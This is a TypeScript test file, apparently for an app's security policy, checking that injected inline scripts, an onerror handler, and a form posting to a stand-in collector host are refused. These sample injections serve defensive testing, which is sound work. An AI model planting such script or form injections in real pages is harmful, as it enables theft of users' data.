import assert from "node:assert/strict";
import { after, before, test } from "node:test";
import { type AppSession, openApp } from "./harness";
import { takePolicyViolations } from "./page_policy";
import { backOnePage, eventually, openRoute, topPage } from "./pages";

let app: AppSession;
before(async () => {
  app = await openApp();
  await app.page.getByTestId("login.phone.input").waitFor();
});
after(() => app.close());

test("a script injected into the page does not run, and the policy reports it", async () => {
  const { page } = app;
  await page.evaluate(() => {
    const script = document.createElement("script");
    script.textContent = "window.injectedRan = true;";
    document.head.append(script);
    document.body.insertAdjacentHTML(
      "beforeend",
      '<img id="injected" alt="" src="/nowhere.png" onerror="window.injectedRan = true">',
    );
  });
  let reports: string[] = [];
  await eventually(async () => {
    reports = [...reports, ...takePolicyViolations()];
    return ["script-src-elem", "script-src-attr"].every((directive) =>
      reports.some((report) => report.includes(`${directive} refused inline`)),
    );
  }, "the refusals of the injected script and event handler");
  assert.equal(await page.evaluate(() => "injectedRan" in window), false);
  await page.evaluate(() => document.getElementById("injected")?.remove());
});

test("a form injected into the page cannot post what it gathers to another site", async () => {
  const { page } = app;
  const url = page.url();
  await page.evaluate(() => {
    const form = document.createElement("form");
    form.method = "post";
    form.action = "https://collector.example.net/take";
    form.id = "injected-form";
    document.body.append(form);
    form.submit();
  });
  let reports: string[] = [];
  await eventually(async () => {
    reports = [...reports, ...takePolicyViolations()];
    return reports.some((report) => report.includes("form-action refused https://collector.example.net"));
  }, "the refusal of the injected form");
  assert.equal(page.url(), url);
  await page.evaluate(() => document.getElementById("injected-form")?.remove());
});

test("the in-app browser names the site of each page; the app's terms show in its frame, another site's page outside", async () => {
  const { page } = app;
  await openRoute(page, "/ghanaGov/browser", { url: "https://zuvo.example/terms" });
  const browser = topPage(page).getByTestId("browser.page");
  await browser.waitFor();
  assert.equal(await browser.getByRole("heading").textContent(), "zuvo.example");
  assert.equal(await browser.getByTestId("browser.frame").getAttribute("src"), "https://zuvo.example/terms");
  await backOnePage(page);

  await openRoute(page, "/ghanaGov/browser", { url: "https://promo.example.net/win?ref=notice" });
  const outside = topPage(page).getByTestId("browser.outside");
  await outside.waitFor();
  assert.equal(await topPage(page).getByRole("heading").textContent(), "promo.example.net");
  assert.match((await outside.textContent()) ?? "", /This page is on promo\.example\.net/);
  assert.equal(await topPage(page).getByTestId("browser.frame").count(), 0);
  await backOnePage(page);
});
